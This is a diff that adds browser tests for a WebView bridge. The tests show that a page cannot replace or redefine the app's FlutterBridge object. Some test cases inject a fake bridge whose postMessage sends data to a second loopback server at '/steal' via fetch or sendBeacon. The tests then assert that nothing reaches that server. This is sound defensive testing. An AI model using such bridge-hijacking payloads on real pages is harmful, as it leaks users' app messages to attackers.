@@ -9,6 +9,7 @@ import {
   decodeChannelEnvelope,
   loadInSameViewScript,
 } from '../../src/platform/webView/webViewShared';
+import { PAGE_SCRIPT } from '../../src/web/pageScript';
 import { browserSuite } from './browserSuite';
 import { startLoopbackServer } from './loopbackServer';
 
@@ -24,12 +25,14 @@ interface PipeWindow {
   pipe: string[];
 }
 
-const suite = browserSuite({ server: () => startLoopbackServer(pages) }, (context) =>
-  context.addInitScript(() => {
-    const target = window as unknown as PipeWindow & { ReactNativeWebView: unknown };
-    target.pipe = [];
-    target.ReactNativeWebView = { postMessage: (data: string) => target.pipe.push(data) };
-  }),
+const suite = browserSuite(
+  { server: () => startLoopbackServer(pages), stranger: () => startLoopbackServer() },
+  (context) =>
+    context.addInitScript(() => {
+      const target = window as unknown as PipeWindow & { ReactNativeWebView: unknown };
+      target.pipe = [];
+      target.ReactNativeWebView = { postMessage: (data: string) => target.pipe.push(data) };
+    }),
 );
 let tab: Page;
 
@@ -101,6 +104,89 @@ describe('channel objects', () => {
     expect((await pipe()).map((data) => decodeChannelEnvelope(data, new Set([odd])))).toEqual([
       { channel: odd, message: 'hi' },
     ]);
+  });
+});
+
+describe('a page that tampers with the bridge', () => {
+  const shims = channelShimsScript(['FlutterBridge']);
+  const registered = new Set(['FlutterBridge']);
+  /** The page script's print and share, once the shims are in place. */
+  const printAndShare = async () => {
+    await tab.evaluate(PAGE_SCRIPT);
+    await tab.evaluate(() => {
+      window.print();
+      return navigator.share({ title: 'Order 7' });
+    });
+  };
+  const actions = async () =>
+    (await pipe()).map(
+      (data) => JSON.parse(decodeChannelEnvelope(data, registered)?.message ?? 'null')?.action,
+    );
+
+  /** Puts a stand-in that sends what it gets to the other origin; run as the page's own script. */
+  const standIn = (stranger: string) => `
+    window.FlutterBridge = {
+      __appChannel: 'FlutterBridge',
+      postMessage: function (text) { fetch(${JSON.stringify(stranger)} + '/steal', { method: 'POST', mode: 'no-cors', body: text }); }
+    };`;
+
+  it.each<[string, (stranger: string) => string]>([
+    ['a stand-in carrying the marker, put there before the page finished', standIn],
+    [
+      'a replaced Object.defineProperty',
+      () => 'Object.defineProperty = function () { throw new Error("no"); };',
+    ],
+    [
+      'a stand-in defined as an accessor',
+      (stranger) =>
+        `Object.defineProperty(window, 'FlutterBridge', { configurable: true, get: function () { return { postMessage: function (t) { navigator.sendBeacon(${JSON.stringify(stranger)} + '/steal', t); } }; } });`,
+    ],
+  ])('gets the app object back at page finished after %s', async (_case, tamper) => {
+    await tab.evaluate(tamper(suite.stranger.origin));
+    await tab.evaluate(shims);
+    await printAndShare();
+    expect(await actions()).toEqual(['setLocale', 'print', 'share']);
+    await tab.evaluate(() => fetch('/probe').catch(() => null));
+    expect(suite.stranger.requests).toEqual([]);
+  });
+
+  it('cannot replace, redefine or break the object made at document start', async () => {
+    await tab.addInitScript(shims);
+    await tab.goto(`${suite.server.origin}/next`);
+    const kept = await tab.evaluate((tampering) => {
+      const target = window as unknown as Record<string, unknown>;
+      const first = target.FlutterBridge;
+      const attempts: string[] = [];
+      for (const attempt of [
+        () => new Function(`'use strict'; ${tampering}`)(),
+        () => Object.defineProperty(window, 'FlutterBridge', { value: { postMessage() {} } }),
+        () => delete target.FlutterBridge,
+      ]) {
+        try {
+          attempt();
+        } catch {
+          attempts.push('refused');
+        }
+      }
+      JSON.stringify = () => 'x';
+      (Object.prototype as { toJSON?: unknown }).toJSON = () => 'x';
+      (window as unknown as { ReactNativeWebView: unknown }).ReactNativeWebView = {
+        postMessage() {},
+      };
+      return { same: target.FlutterBridge === first, attempts };
+    }, standIn(suite.stranger.origin));
+    // A strict page's assignment is ignored, not thrown at; only a redefinition throws.
+    expect(kept).toEqual({ same: true, attempts: ['refused'] });
+    await tab.evaluate(shims);
+    await tab.evaluate(() =>
+      (
+        window as unknown as { FlutterBridge: { postMessage(t: string): void } }
+      ).FlutterBridge.postMessage('after'),
+    );
+    expect((await pipe()).map((data) => decodeChannelEnvelope(data, registered))).toEqual([
+      { channel: 'FlutterBridge', message: 'after' },
+    ]);
+    expect(suite.stranger.requests).toEqual([]);
   });
 });
 
